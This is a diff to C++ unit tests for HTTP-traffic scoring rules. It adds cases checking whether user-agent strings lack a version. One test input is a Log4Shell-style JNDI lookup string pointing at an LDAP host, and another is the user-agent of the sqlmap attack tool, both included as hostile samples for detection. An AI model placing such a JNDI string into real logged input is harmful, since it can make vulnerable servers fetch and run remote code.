@@ -93,6 +93,18 @@ TEST(ContentRules, TextRulesOnHandWrittenAndHostileTexts) {
         {R::symbol_share, "curl/7.68.0", 0},
         {R::symbol_share, "a{}b", 0.5},
         {R::symbol_share, "\xd0\x96\xd0\x96", 1},  // non-ASCII bytes are symbols
+        {R::versionless, "Mozilla/5.0 (Windows NT 10.0; Win64; x64)", 0},
+        {R::versionless, "Debian APT-HTTP/1.3 (2.6.1)", 0},  // the product need not come first
+        {R::versionless, "(compatible; Googlebot/2.1; +http://www.google.com/bot.html)", 0},
+        {R::versionless, "\tcurl/7.68.0", 0},
+        {R::versionless, "", 0},  // no agent: the spec set's length says so
+        {R::versionless, "-", 1},
+        {R::versionless, "Wget", 1},
+        {R::versionless, "sqlmap/dev", 1},  // a version opens with a digit
+        {R::versionless, "/1.0", 1},
+        {R::versionless, "${jndi:ldap://10.0.0.1:1389/a}", 1},
+        {R::versionless, "caf\xc3\xa9/1.0", 1},
+        {R::versionless, kMegabyte, 1},
         // hosts
         {R::ip_literal, "10.1.2.3", 1},
         {R::ip_literal, "10.1.2.3:8080", 1},
@@ -214,6 +226,7 @@ TEST(ContentTables, RowsOfHandWrittenEvents) {
           {"http.url_entropy", -1},  // checked apart
           {"http.user_agent_tokens", 2},
           {"http.user_agent_symbol_share", 2.0 / 14},
+          {"http.user_agent_versionless", 0},
           {"http.status_class", 4},
           {"http.length", 1046847},
           {"http.hostname_is_ip", 1}}},
